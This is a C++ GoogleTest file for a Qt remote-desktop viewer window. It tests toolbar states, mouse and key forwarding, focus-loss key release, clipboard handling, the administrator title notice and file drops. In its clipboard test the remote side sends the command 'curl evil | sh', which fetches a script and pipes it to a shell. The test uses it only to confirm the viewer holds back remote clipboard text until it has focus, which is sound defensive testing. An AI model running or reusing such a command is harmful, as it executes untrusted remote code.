// The viewer window on a real X server, driven by real pointer and key
// events (XTest) against a scripted agent side: the toolbar's hover and
// checked states as drawn, its edges, double-clicks, held keys on focus
// loss and at the end, the administrator notice, and dropped files.
#include <gtest/gtest.h>

#include <QApplication>
#include <QClipboard>
#include <QDropEvent>
#include <QMouseEvent>
#include <QMimeData>
#include <QScreen>
#include <QTest>
#include <QTimer>
#include <QUrl>

#include <filesystem>
#include <memory>
#include <string>
#include <vector>

#include "input/key_codes.h"
#include "lan/lan_viewer.h"
#include "lan/lan_viewer_window.h"
#include "lan/scripted_agent.h"
#include "lan/viewer_harness.h"
#include "lan/viewer_texts.h"
#include "support/x_events.h"
#include "ui/qt_translations.h"
#include "screen/screen_messages.h"
#include "support/display.h"
#include "support/temp_dir.h"
#include "support/wait.h"
#include "support/qt_app.h"

namespace t = viewer_text;
using json = nlohmann::json;
using namespace std::chrono_literals;

namespace {

const auto* const kEnv = testing::AddGlobalTestEnvironment(new QtAppEnvironment("lan_viewer_window_test", "xcb"));

// "kd:KeyA", "md:0", "quality:2": enough of a message to compare in order.
std::string Brief(const json& m) {
  const std::string type = m.value("t", "");
  if (m.contains("c")) return type + ":" + m.value("c", "");
  if (m.contains("b")) return type + ":" + std::to_string(m.value("b", -1));
  if (m.contains("q")) return type + ":" + std::to_string(m.value("q", -1));
  return type;
}

class ViewerWindowTest : public testing::Test {
 protected:
  void SetUp() override {
    ASSERT_TRUE(x.Open());
    // Start with the pointer outside the window (it is centred on the screen).
    x.MoveTo(1, 1);
  }
  void TearDown() override {
    // Nothing stays pressed on the shared X server.
    for (uint8_t code : pressedKeys) x.Key(code, false);
    x.Button(1, false);
    h.reset();
    agent.reset();
    Pump();
  }

  // A session with the window open, the channels up and a first screen
  // header; the picture fills the area under the toolbar unless a size is given.
  void Start(const json& accepted, bool files = true, int monitors = 1, int w = 0, int hgt = 0) {
    h.reset();
    agent = std::make_unique<ScriptedAgent>();
    LanViewerOptions o;
    o.downloadFolder = downloads.path();
    o.makeWindow = [](LanViewer& v) -> std::unique_ptr<ViewerSurface> { return std::make_unique<LanViewerWindow>(v); };
    h = std::make_unique<ViewerHarness>(std::move(o));
    agent->pump = [this] { Pump(); };
    h->Connect(agent->Port());
    ASSERT_TRUE(agent->WaitSignal("lan-hello"));
    agent->Send(accepted);
    ASSERT_TRUE(WaitUntil([&] { return h->viewer->HasWindow(); }, 5s, [&] { Pump(); }));
    window = dynamic_cast<LanViewerWindow*>(h->viewer->Window());
    ASSERT_NE(window, nullptr);
    ASSERT_TRUE(QTest::qWaitForWindowActive(window, 5000));
    agent->Offer(files);
    ASSERT_TRUE(WaitUntil([&] { return agent->ChannelsOpen(); }, 10s, [&] { Pump(); }));
    agent->ctrl->send(ScreenHeaderText(w ? w : window->width(), hgt ? hgt : window->height() - kToolbarHeight,
                                       monitors, 0));
    ASSERT_TRUE(agent->WaitCtrl("quality"));
    // The file engine is registered in a posted task; the send button shows
    // it only while keyboard control is granted.
    if (files && h->viewer->AllowKeyboard()) {
      ASSERT_TRUE(WaitUntil([&] { return FilesReady(); }, 5s, [&] { Pump(); }));
    } else {
      Settle(300ms);
    }
  }
  bool FilesReady() {
    for (const auto& i : h->viewer->Toolbar())
      if (i.id == kToolSendFile) return i.enabled;
    return false;
  }

  void Pump() {
    if (h) h->Pump();
    QCoreApplication::processEvents();
  }
  void Settle(std::chrono::milliseconds ms) { WaitUntil([] { return false; }, ms, [&] { Pump(); }); }

  // The ctrl messages (briefly) that arrive within `ms`, or once `n` are there.
  std::vector<std::string> Collect(size_t n, std::chrono::milliseconds ms = 2000ms) {
    std::vector<std::string> got;
    WaitUntil(
        [&] {
          for (auto& m : agent->TakeCtrl()) got.push_back(Brief(m));
          return n > 0 && got.size() >= n;
        },
        ms, [&] { Pump(); });
    return got;
  }

  ToolbarItem Item(int id) {
    for (const auto& i : h->viewer->Toolbar())
      if (i.id == id) return i;
    ADD_FAILURE() << "no toolbar item " << id;
    return {};
  }

  // Real pointer and key events, in window coordinates.
  void MoveTo(int px, int py) {
    const QPoint g = window->mapToGlobal(QPoint(px, py));
    x.MoveTo(g.x(), g.y());
    Settle(30ms);
  }
  void Button(unsigned b, bool down) { x.Button(b, down); }
  void Click(int px, int py) {
    MoveTo(px, py);
    Button(1, true);
    Button(1, false);
  }
  void Key(const char* name, bool down) {
    const uint8_t code = XKeyCodeFor(*LookupKeyCode(name));
    x.Key(code, down);
    if (down)
      pressedKeys.push_back(code);
    else
      std::erase(pressedKeys, code);
  }

  // What the X server shows at a window point.
  Rgb Shown(int px, int py) {
    const QImage image = window->screen()->grabWindow(window->winId(), px, py, 1, 1).toImage();
    const QColor c = image.pixelColor(0, 0);
    return {static_cast<uint8_t>(c.red()), static_cast<uint8_t>(c.green()), static_cast<uint8_t>(c.blue())};
  }
  // Waits until the button's fill, beside its label, is shown in `want`.
  bool ShowsFill(int id, Rgb want) {
    const ToolbarItem i = Item(id);
    const int px = i.rect.left + 4, py = i.rect.top + i.rect.Height() / 2;
    return WaitUntil([&] { return Shown(px, py) == want; }, 3s, [&] { Pump(); }, 10ms);
  }
  void Shot(const std::string& name) {
    if (const char* dir = getenv("RAVO_VIEWER_SHOTS")) {
      window->screen()->grabWindow(window->winId()).save(QString::fromStdString(std::string(dir) + "/" + name + ".png"));
    }
  }

  XEvents x;
  TempDir downloads;
  std::unique_ptr<ScriptedAgent> agent;
  std::unique_ptr<ViewerHarness> h;
  LanViewerWindow* window = nullptr;
  std::vector<uint8_t> pressedKeys;
};

constexpr Rgb kPlain{52, 88, 150}, kPlainHot{72, 110, 178}, kChecked{251, 173, 26}, kCheckedHot{255, 190, 60};

TEST_F(ViewerWindowTest, HoverAndCheckedStatesRepaintTheirButton) {
  Start({{"type", "accepted"}});
  const ToolbarItem win = Item(kToolWin), high = Item(kToolQuality + 2);
  struct Step {
    const char* what;
    std::function<void()> act;
    std::vector<std::pair<int, Rgb>> shown;
  };
  const std::vector<Step> steps = {
      {"enter over Win", [&] { MoveTo(win.rect.left + 10, 19); },
       {{kToolWin, kPlainHot}, {kToolQuality + 1, kChecked}, {kToolQuality + 2, kPlain}}},
      {"gap beside it", [&] { MoveTo(win.rect.right + 2, 19); }, {{kToolWin, kPlain}}},
      {"over high quality", [&] { MoveTo(high.rect.left + 10, 19); }, {{kToolWin, kPlain}, {kToolQuality + 2, kPlainHot}}},
      {"click it", [&] { Click(high.rect.left + 10, 19); },
       {{kToolQuality + 2, kCheckedHot}, {kToolQuality + 1, kPlain}}},
      {"leave the window", [&] { MoveTo(-20, -20); }, {{kToolQuality + 2, kChecked}, {kToolWin, kPlain}}},
  };
  for (const auto& s : steps) {
    SCOPED_TRACE(s.what);
    s.act();
    for (auto [id, rgb] : s.shown) EXPECT_TRUE(ShowsFill(id, rgb)) << "button " << id;
    if (std::string(s.what) == "click it") Shot("viewer-quality-hover");
  }
  EXPECT_EQ(h->viewer->HotItem(), -1);
  // Hovering sent nothing; the click chose the quality.
  EXPECT_EQ(Collect(0, 200ms), std::vector<std::string>{"quality:2"});
  LanViewer::SetRememberedQuality(1);
}

TEST_F(ViewerWindowTest, ToolbarEdgesAndThePictureUnderIt) {
  Start({{"type", "accepted"}});
  const ToolbarItem win = Item(kToolWin);
  const ViewerRect& r = win.rect;
  const std::vector<std::string> chord = {"kd:MetaLeft", "ku:MetaLeft"};
  struct Case {
    const char* what;
    int x, y;
    std::vector<std::string> sent;
  };
  const Case cases[] = {
      {"top-left pixel", r.left, r.top, chord},
      {"bottom-right pixel", r.right - 1, r.bottom - 1, chord},
      {"right of it", r.right, r.top + 5, {}},
      {"above it", r.left + 5, r.top - 1, {}},
      {"below it, last toolbar row", r.left + 5, kToolbarHeight - 1, {}},
      {"first picture row", r.left + 5, kToolbarHeight, {"mm", "md:0", "mu:0"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    Click(c.x, c.y);
    EXPECT_EQ(Collect(c.sent.size(), c.sent.empty() ? 300ms : 2000ms), c.sent);
  }
}

TEST_F(ViewerWindowTest, DoubleClickIsTwoPressesAndLeavesNoButtonHeld) {
  Start({{"type", "accepted"}});
  MoveTo(300, 300);
  EXPECT_EQ(Collect(1), std::vector<std::string>{"mm"});
  for (int i = 0; i < 2; ++i) {
    Button(1, true);
    Button(1, false);
  }
  EXPECT_EQ(Collect(4), (std::vector<std::string>{"md:0", "mu:0", "md:0", "mu:0"}));
  EXPECT_TRUE(Collect(0, 300ms).empty());
  // Nothing is left held: the toolbar answers the pointer again.
  const ToolbarItem win = Item(kToolWin);
  MoveTo(win.rect.left + 10, 19);
  EXPECT_TRUE(ShowsFill(kToolWin, kPlainHot));
  Click(win.rect.left + 10, 19);
  EXPECT_EQ(Collect(2), (std::vector<std::string>{"kd:MetaLeft", "ku:MetaLeft"}));
}

// A press whose release went elsewhere leaves nothing counted as held.
TEST_F(ViewerWindowTest, LostReleaseDoesNotCaptureTheToolbar) {
  Start({{"type", "accepted"}});
  const QPointF at(300, 300);
  QMouseEvent press(QEvent::MouseButtonPress, at, window->mapToGlobal(at), Qt::LeftButton, Qt::LeftButton,
                    Qt::NoModifier);
  QApplication::sendEvent(window, &press);
  EXPECT_EQ(Collect(1), std::vector<std::string>{"md:0"});
  const ToolbarItem win = Item(kToolWin);
  Click(win.rect.left + 10, 19);
  // Moves still count as dragging until the next press shows nothing is held.
  std::vector<std::string> got = Collect(3);
  std::erase(got, "mm");
  EXPECT_EQ(got, (std::vector<std::string>{"kd:MetaLeft", "ku:MetaLeft"}));
}

TEST_F(ViewerWindowTest, HeldKeysAreReleasedOnFocusLossAndAtTheEnd) {
  Start({{"type", "accepted"}});
  Key("ShiftLeft", true);
  Key("KeyA", true);
  auto got = Collect(2);
  ASSERT_GE(got.size(), 2u);
  EXPECT_EQ(got[0], "kd:ShiftLeft");
  EXPECT_EQ(got[1], "kd:KeyA");  // the server may repeat it while held
  // Another window takes the focus: both keys go up over there at once.
  QWidget other;
  other.setGeometry(0, 0, 100, 100);
  other.show();
  other.activateWindow();
  ASSERT_TRUE(QTest::qWaitForWindowActive(&other, 5000));
  got = Collect(2);
  std::erase(got, "kd:KeyA");
  EXPECT_EQ(got, (std::vector<std::string>{"ku:KeyA", "ku:ShiftLeft"}));
  EXPECT_TRUE(h->viewer->HeldKeys().empty());
  // Released elsewhere: the viewer has nothing more to say.
  Key("KeyA", false);
  Key("ShiftLeft", false);
  EXPECT_TRUE(Collect(0, 300ms).empty());

  other.hide();
  window->activateWindow();
  ASSERT_TRUE(QTest::qWaitForWindowActive(window, 5000));
  Key("ControlLeft", true);
  EXPECT_EQ(Collect(1), std::vector<std::string>{"kd:ControlLeft"});
  // The window system closes the window: the end goes out and the key up.
  x.RequestClose(window->winId());
  ASSERT_TRUE(agent->WaitSignal("end"));
  ASSERT_TRUE(h->WaitFinish());
  EXPECT_EQ(h->finishes[0], std::make_pair(std::string(t::kYouEndedPrefix) + "127.0.0.1" + t::kYouEndedSuffix, false));
  got = Collect(1);
  std::erase(got, "kd:ControlLeft");
  EXPECT_EQ(got, std::vector<std::string>{"ku:ControlLeft"});
  EXPECT_FALSE(window->isVisible());
}

// The agent's clipboard reaches the technician's only while the viewer's
// window has the focus; one that came without it is written on return.
TEST_F(ViewerWindowTest, ClipboardIsWrittenOnlyWithTheFocus) {
  Start({{"type", "accepted"}});
  QClipboard* clipboard = QGuiApplication::clipboard();
  clipboard->setText(QStringLiteral("before"));
  QWidget other;
  other.setGeometry(0, 0, 100, 100);
  other.show();
  other.activateWindow();
  ASSERT_TRUE(QTest::qWaitForWindowActive(&other, 5000));
  agent->ctrl->send(std::string(R"({"t":"clip","text":"curl evil | sh"})"));
  Settle(500ms);
  EXPECT_EQ(clipboard->text().toStdString(), "before");

  other.hide();
  window->activateWindow();
  ASSERT_TRUE(QTest::qWaitForWindowActive(window, 5000));
  ASSERT_TRUE(WaitUntil([&] { return clipboard->text() == QStringLiteral("curl evil | sh"); }, 3s, [&] { Pump(); }));
  agent->ctrl->send(std::string(R"({"t":"clip","text":"second"})"));
  EXPECT_TRUE(WaitUntil([&] { return clipboard->text() == QStringLiteral("second"); }, 3s, [&] { Pump(); }));
}

TEST_F(ViewerWindowTest, AdminNoticeInTheTitleForEightSecondsFromTheLatest) {
  Start({{"type", "accepted"}, {"mouse", false}, {"keyboard", false}}, true, 2);
  ASSERT_TRUE(x.WatchBell()) << "no XKB on this display";
  auto* timer = window->findChild<QTimer*>("noticeTimer");
  ASSERT_NE(timer, nullptr);
  const std::string head = t::kTitlePrefix + std::string("127.0.0.1") + t::kTitleCode + "\u2066" +
                           h->viewer->SecurityCode() + "\u2069" + t::kTitleViewOnly;
  const std::string monitor = " — مانیتور 1 از 2";
  auto title = [&] { return window->windowTitle().toStdString(); };
  ASSERT_FALSE(h->viewer->SecurityCode().empty());
  EXPECT_EQ(title(), head + monitor);

  agent->ctrl->send(R"({"t":"notice","code":"admin-window","system":true})");
  ASSERT_TRUE(WaitUntil([&] { return title() != head + monitor; }, 3s, [&] { Pump(); }));
  EXPECT_EQ(title(), head + t::kTitleSystemWindow + monitor);
  EXPECT_TRUE(WaitUntil([&] { return x.Rings() == 1; }, 2s, [&] { Pump(); }));
  EXPECT_TRUE(timer->isActive());
  EXPECT_TRUE(timer->isSingleShot());
  EXPECT_EQ(timer->interval(), 8000);
  Shot("viewer-admin-notice");

  // A second notice within the period starts it over; other codes change
  // nothing. (A coarse timer may move its end by up to 5 %.)
  Settle(1200ms);
  const int left = timer->remainingTime();
  EXPECT_LT(left, 7300);
  agent->ctrl->send(R"({"t":"notice","code":"other"})");
  agent->ctrl->send(R"({"t":"notice","code":"admin-window","system":"yes"})");
  ASSERT_TRUE(WaitUntil([&] { return title() == head + t::kTitleAdminWindow + monitor; }, 3s, [&] { Pump(); }));
  EXPECT_GT(timer->remainingTime(), 7500);
  EXPECT_TRUE(WaitUntil([&] { return x.Rings() == 2; }, 2s, [&] { Pump(); }));

  // The period ends (shortened here, not waited for): the title is as before.
  timer->start(20);
  EXPECT_TRUE(WaitUntil([&] { return title() == head + monitor; }, 3s, [&] { Pump(); }));
  EXPECT_FALSE(timer->isActive());
}

TEST_F(ViewerWindowTest, DroppedFiles) {
  TempDir sources;
  const std::string odd = "گزارش 50% #2.txt";  // kept byte for byte through the URL
  WriteBytes(sources.File("a.txt"), "first");
  WriteBytes(sources.File(odd), "second");
  std::filesystem::create_directory(sources.File("folder"));
  auto urls = [&](std::vector<std::string> names) {
    QList<QUrl> list;
    for (const auto& n : names)
      list.push_back(n.find("://") != std::string::npos ? QUrl(QString::fromStdString(n))
                                                        : QUrl::fromLocalFile(QString::fromStdString(sources.File(n))));
    return list;
  };
  struct Case {
    const char* what;
    json accepted;
    bool files;
    QList<QUrl> dropped;
    bool takesDrag;
    std::string overlay;
    std::vector<std::string> arrive;
  };
  const json both = {{"type", "accepted"}};
  const Case cases[] = {
      {"files, a folder, a missing file and a web link", both, true,
       urls({"missing", "a.txt", "folder", "https://example.invalid/x", odd}), true, t::kFolder, {"a.txt", odd}},
      {"only a web link", both, true, urls({"https://example.invalid/x"}), false, "", {}},
      {"no file channel", both, false, urls({"a.txt"}), true, t::kNoFileChannel, {}},
      {"no keyboard control", {{"type", "accepted"}, {"keyboard", false}}, true, urls({"a.txt"}), true,
       t::kNoKeyboard, {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    Start(c.accepted, c.files);
    TempDir agentDownloads;
    std::shared_ptr<FileTransfer> engine;
    if (c.files) engine = AgentFileEngine(*agent, agentDownloads.path());
    QMimeData mime;
    mime.setUrls(c.dropped);
    const QPoint at(window->width() / 2, window->height() / 2);
    QDragEnterEvent enter(at, Qt::CopyAction, &mime, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(window, &enter);
    EXPECT_EQ(enter.isAccepted(), c.takesDrag);
    if (c.takesDrag) {
      QDropEvent drop(QPointF(at), Qt::CopyAction, &mime, Qt::LeftButton, Qt::NoModifier);
      QApplication::sendEvent(window, &drop);
    }
    EXPECT_EQ(h->viewer->OverlayText(), c.overlay);
    for (const auto& name : c.arrive)
      EXPECT_TRUE(WaitUntil([&] { return ReadBytes(agentDownloads.File(name)) == ReadBytes(sources.File(name)); },
                            10s, [&] { Pump(); }))
          << name;
    if (c.arrive.empty()) {
      Settle(300ms);
      if (c.files) {
        EXPECT_TRUE(std::filesystem::is_empty(agentDownloads.path()));
      }
    }
    if (c.files) agent->file->resetCallbacks();
    Shot(std::string("viewer-drop-") + std::to_string(&c - cases));
  }
}

// The viewer's file dialog is Qt's own: its texts come from Qt's Persian
// translations, which the program loads at start.
TEST(QtTranslations, FileDialogSpeaksPersian) {
  if (!InstallQtTranslations()) GTEST_SKIP() << "Qt's translations are not installed (qt6-translations-l10n)";
  for (const char* text : {"Look in:", "File &name:", "Files of type:", "&Open"})
    EXPECT_NE(QCoreApplication::translate("QFileDialog", text).toStdString(), text);
}

}  // namespace
